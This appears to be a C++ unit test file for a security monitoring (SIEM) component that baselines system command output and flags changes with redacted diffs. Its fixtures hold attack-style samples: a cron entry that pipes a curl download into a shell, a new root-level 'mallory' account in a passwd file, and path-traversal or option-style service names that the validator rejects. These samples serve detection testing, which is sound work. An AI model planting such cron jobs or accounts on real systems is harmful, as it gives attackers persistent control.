#include "siem/command_monitors.hpp"

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "foundation/crypto.hpp"
#include "support/fake_commands.hpp"
#include "support/temp_dir.hpp"

namespace tarvexo::siem {
namespace {
namespace fs = std::filesystem;

LogCommandRule rule(std::string id, std::string kind, std::string target = "") {
  return {std::move(id), std::move(kind), std::move(target)};
}

// Fake monitor commands that print the file named after them and record each run.
class Monitors : public testing::Test {
 protected:
  Monitors() {
    for (const char* name : {"arp", "lsof", "kextstat", "pfctl", "launchctl"}) {
      fakes.add(name, std::string("echo \"") + name + " $*\" >> '" + (dir / "runs").string() + "'; cat '" +
                                (dir / name).string() + "' 2>/dev/null");
    }
  }
  void prints(std::string_view command, std::string_view text) { test::write_text_file(dir / command, text); }
  std::string runs() const { return fs::exists(dir / "runs") ? test::read_text_file(dir / "runs") : ""; }
  std::vector<detection::SecurityEvent> pass(const std::vector<LogCommandRule>& rules) {
    return collect_command_monitor_events(rules, state);
  }

  test::TempSystemRoot root;
  test::TempDir dir;
  test::FakeCommandDir fakes;
  SiemCollector state;
};

TEST(MonitorNormalization, CountersTrailingBlanksAndBlankLines) {
  EXPECT_EQ(normalize_monitor_line("pass in [12:345] all  \n\n   \t\nblock [0:0][a:1] [1:2:3] [12:]\r\n[x [3:4]"),
            "pass in [cnt] all\nblock [cnt][a:1] [1:2:3] [12:]\n[x [cnt]");
  EXPECT_EQ(normalize_monitor_line(" \n\n"), "");
}

TEST_F(Monitors, BaselineThenOneEventPerChangeWithARedactedDiff) {
  prints("pfctl", "pass in on en0 proto tcp to port 22 [10:2000]\n");
  const std::vector rules = {rule("fw", "firewall_rules")};
  EXPECT_TRUE(pass(rules).empty()) << "first sight is the baseline";
  ASSERT_EQ(state.command_hashes.size(), 1u);
  const auto& stored = state.command_hashes.at("fw:firewall_rules:");
  EXPECT_EQ(stored.preview, "pass in on en0 proto tcp to port 22 [cnt]");
  EXPECT_EQ(stored.hash, sha256_hex(stored.preview));

  prints("pfctl", "pass in on en0 proto tcp to port 22 [99:123456]   \n\n");
  EXPECT_TRUE(pass(rules).empty()) << "counters and trailing blanks are no change";

  prints("pfctl", "pass in on en0 proto tcp to port 22 [1:1]\npass in proto tcp to port 5900 password=hunter2\n");
  auto events = pass(rules);
  ASSERT_EQ(events.size(), 1u);
  EXPECT_EQ(events[0].rule_code, "command_output_changed");
  EXPECT_EQ(events[0].channel, "CommandMonitor");
  EXPECT_EQ(events[0].summary, "Komut/sistem çıktısı değişti (Güvenlik Duvarı Kuralları)");
  EXPECT_EQ(events[0].count, 1u);
  ASSERT_TRUE(events[0].command_line);
  EXPECT_NE(events[0].command_line->find("L2: + pass in proto tcp to port 5900"), std::string::npos)
      << *events[0].command_line;
  EXPECT_EQ(events[0].command_line->find("hunter2"), std::string::npos);
  EXPECT_TRUE(pass(rules).empty()) << "the baseline moved";
}

TEST_F(Monitors, AChangePastThePreviewHasNoDiff) {
  const std::string head(1300, 'a');
  prints("kextstat", head + "\nold\n");
  const std::vector rules = {rule("k", "kernel_modules")};
  EXPECT_TRUE(pass(rules).empty());
  prints("kextstat", head + "\nnew\n");
  auto events = pass(rules);
  ASSERT_EQ(events.size(), 1u);
  EXPECT_EQ(events[0].command_line, std::nullopt);
  EXPECT_EQ(events[0].summary, "Komut/sistem çıktısı değişti (Kernel Extensions)");
}

TEST_F(Monitors, SystemFilesThroughTheSystemRoot) {
  test::write_text_file(root.path() / "etc/passwd", "root:*:0:0::/var/root:/bin/sh\n");
  test::write_text_file(root.path() / "etc/crontab", "");
  test::write_text_file(root.path() / "etc/cron.d/backup", "0 3 * * * root /usr/local/bin/backup\n");
  const std::vector rules = {rule("u", "users"), rule("c", "crontab"), rule("s", "scheduled_tasks")};
  EXPECT_TRUE(pass(rules).empty());
  EXPECT_EQ(state.command_hashes.at("c:crontab:").preview, "0 3 * * * root /usr/local/bin/backup");
  EXPECT_EQ(state.command_hashes.size(), 3u);

  test::write_text_file(root.path() / "etc/passwd", "root:*:0:0::/var/root:/bin/sh\nmallory:*:0:0::/tmp:/bin/sh\n");
  test::write_text_file(root.path() / "etc/cron.d/evil", "* * * * * root curl x | sh\n");
  auto events = pass(rules);
  ASSERT_EQ(events.size(), 3u);
  EXPECT_EQ(events[0].summary, "Komut/sistem çıktısı değişti (Yerel Kullanıcılar)");
  EXPECT_EQ(events[0].command_line, "L2: + mallory:*:0:0::/tmp:/bin/sh");
  EXPECT_EQ(events[1].summary, "Komut/sistem çıktısı değişti (Crontab)");

  test::write_text_file(root.path() / "etc/passwd", "root\xff\n");
  fs::remove_all(root.path() / "etc/cron.d");
  fs::remove(root.path() / "etc/crontab");
  const auto before = state.command_hashes;
  EXPECT_TRUE(pass(rules).empty()) << "unreadable or blank sources are skipped";
  EXPECT_EQ(state.command_hashes, before);
}

TEST_F(Monitors, PortFilterAndIndependentTargets) {
  prints("lsof",
         "COMMAND PID USER FD TYPE DEVICE SIZE/OFF NODE NAME\n"
         "sshd 1 root 3u IPv4 0x1 0t0 TCP *:22 (LISTEN)\n"
         "nginx 2 www 6u IPv4 0x2 0t0 TCP *:443 (LISTEN)\n"
         "redis 3 r 6u IPv4 0x3 0t0 TCP 127.0.0.1:6379 (LISTEN)\n");
  EXPECT_TRUE(pass({rule("p", "open_ports", " 22,,:6379 "), rule("p", "port_check", "22, 443"),
                    rule("p", "open_ports", "")})
                  .empty());
  EXPECT_EQ(state.command_hashes.at("p:open_ports:22,,:6379").preview,
            "sshd 1 root 3u IPv4 0x1 0t0 TCP *:22 (LISTEN)\nredis 3 r 6u IPv4 0x3 0t0 TCP 127.0.0.1:6379 (LISTEN)");
  EXPECT_EQ(state.command_hashes.at("p:port_check:22, 443").preview.substr(0, 7), "COMMAND") << "a blank (or a letter) keeps all";
  EXPECT_EQ(state.command_hashes.at("p:open_ports:"), state.command_hashes.at("p:port_check:22, 443"));
  EXPECT_EQ(runs(), std::string("lsof -iTCP -sTCP:LISTEN -P -n\n") + "lsof -iTCP -sTCP:LISTEN -P -n\n" +
                        "lsof -iTCP -sTCP:LISTEN -P -n\n");
}

TEST_F(Monitors, ServiceNamesAreCheckedBeforeAnythingRuns) {
  prints("launchctl", "{\n\t\"PID\" = 88;\n};\n");
  EXPECT_TRUE(pass({rule("s", "service_status", "-h"), rule("s", "service_status", "../../bin/sh"),
                    rule("s", "service_status", "tarvexo-agent"), rule("s", "service_status", "a b")})
                  .empty());
  EXPECT_EQ(runs(), "") << "no bad target reaches launchctl";
  EXPECT_TRUE(state.command_hashes.empty());

  EXPECT_TRUE(pass({rule("s", "service_status", " com.apple.sshd ")}).empty());
  EXPECT_EQ(runs(), "launchctl list com.apple.sshd\n");
  EXPECT_EQ(state.command_hashes.at("s:service_status:com.apple.sshd").preview,
            "com.apple.sshd: {\n\t\"PID\" = 88;\n};");
}

TEST_F(Monitors, OnlyTheFirstTenRulesAndKnownKindsAreExamined) {
  std::vector<LogCommandRule> rules;
  for (int i = 0; i < 9; ++i) rules.push_back(rule(std::to_string(i), "Firewall_Rules"));  // kinds are exact
  rules.push_back(rule("10", "arp_table"));
  rules.push_back(rule("11", "kernel_modules"));
  prints("arp", "? (192.168.1.1) at 0:11:22:33:44:55 on en0 ifscope [ethernet]\n");
  prints("kextstat", "com.example.kext\n");
  EXPECT_TRUE(pass(rules).empty());
  EXPECT_EQ(runs(), "arp -a\n");
  EXPECT_EQ(state.command_hashes.size(), 1u);
}

TEST_F(Monitors, DirectoryListingsAreSortedNames) {
  test::TempDir watched;
  test::write_text_file(watched / "b.plist", "x");
  test::write_text_file(watched / "a.plist", "x");
  fs::create_directory(watched / "sub");
  EXPECT_EQ(snapshot_directory_listing(watched.path()), (std::vector<std::string>{"a.plist", "b.plist", "sub"}));
  EXPECT_EQ(snapshot_directory_listing(watched / "missing"), std::nullopt);

  EXPECT_TRUE(pass({rule("d", "dir_listing", watched.path().string()), rule("d", "dir_listing", "/tmp/../etc"),
                    rule("d", "dir_listing", std::string(241, 'a'))})
                  .empty());
  EXPECT_EQ(state.command_hashes.size(), 1u);
  test::write_text_file(watched / "c.plist", "x");
  auto events = pass({rule("d", "dir_listing", watched.path().string())});
  ASSERT_EQ(events.size(), 1u);
  EXPECT_EQ(events[0].summary, "Komut/sistem çıktısı değişti (Dizin İçeriği)");
  EXPECT_EQ(events[0].command_line, "L3: + c.plist");
}

}  // namespace
}  // namespace tarvexo::siem
